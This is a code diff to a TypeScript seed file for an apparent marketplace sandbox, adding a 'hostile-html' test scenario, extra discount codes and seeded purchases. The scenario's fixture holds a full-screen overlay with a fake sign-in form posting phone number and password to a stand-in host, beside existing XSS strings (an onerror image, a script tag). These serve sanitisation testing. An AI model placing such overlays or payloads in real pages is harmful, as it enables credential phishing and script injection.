@@ -13,10 +13,11 @@ import {
   type SeedContract,
 } from './seed-catalogue';
 import { ILLUSTRATION_PATHS } from './images';
+import { seedPurchases } from './seed-documents';
 import type { Category, Contract, ContractComment, SandboxState, User } from './state';
 import { emptyUser } from './state';
 
-export const SCENARIOS = ['default', 'large-category'] as const;
+export const SCENARIOS = ['default', 'large-category', 'hostile-html'] as const;
 export type ScenarioName = (typeof SCENARIOS)[number];
 
 export function isScenarioName(name: string): name is ScenarioName {
@@ -92,6 +93,26 @@ const XSS_DESCRIPTION = [
   '<img src="x" onerror="window.__xss=1">',
   '<script>window.__xss=2</script>',
   '<p>متن پس از تصویر و اسکریپت باید دیده شود.</p>',
+].join('\n');
+
+/**
+ * The "hostile-html" scenario's test contract: markup that would cover the whole app with a fake
+ * sign-in page posting elsewhere, were it drawn as it is.
+ */
+const HOSTILE_BRIEF =
+  '<p>توضیح کوتاه آزمایشی</p>' +
+  '<div style="position:absolute;top:-400px;left:0;right:0;bottom:0;z-index:99999;background:#fff">پوشش سربرگ</div>';
+const HOSTILE_DESCRIPTION = [
+  '<p>متن پیش از پوشش.</p>',
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000;transform:translateZ(0)">',
+  '<h2>ورود به حساب</h2>',
+  '<form action="http://elsewhere.invalid/steal" method="post">',
+  '<input name="mobile" placeholder="شماره موبایل">',
+  '<input type="password" name="password" placeholder="رمز عبور">',
+  '<button type="submit" formaction="http://elsewhere.invalid/steal">ورود</button>',
+  '</form>',
+  '</div>',
+  '<p>متن پس از پوشش.</p>',
 ].join('\n');
 
 function buildContract(
@@ -257,6 +278,13 @@ export function createSeedState(scenario: ScenarioName = 'default'): SandboxStat
     }
   });
 
+  if (scenario === 'hostile-html') {
+    const trap = contracts.find((contract) => contract.slug === 'xss-test');
+    if (trap === undefined) throw new Error('seed: the test contract is missing');
+    trap.brief_description = HOSTILE_BRIEF;
+    trap.description = HOSTILE_DESCRIPTION;
+  }
+
   const comments = seedComments(
     contracts.filter((contract) => contract.categoryId <= SEED_CATEGORIES.length),
   );
@@ -279,6 +307,8 @@ export function createSeedState(scenario: ScenarioName = 'default'): SandboxStat
     discountCodes: [
       { code: 'VELMO20', percent: 20, maximumAmount: 100000, contractIds: [] },
       { code: 'FREE100', percent: 100, maximumAmount: 1000000, contractIds: [] },
+      { code: 'OFF30K', percent: 0, amountOff: 30000, maximumAmount: 30000, contractIds: [] },
+      { code: 'HALF50', percent: 50, maximumAmount: 40000, contractIds: [] },
       {
         code: 'RENT10',
         percent: 10,
@@ -334,6 +364,7 @@ export function createSeedState(scenario: ScenarioName = 'default'): SandboxStat
     customContracts: [],
     chatConversations: [],
     chatMessages: [],
+    purchases: seedPurchases(contracts),
     sequences: {
       user: users.length,
       comment: comments.length,
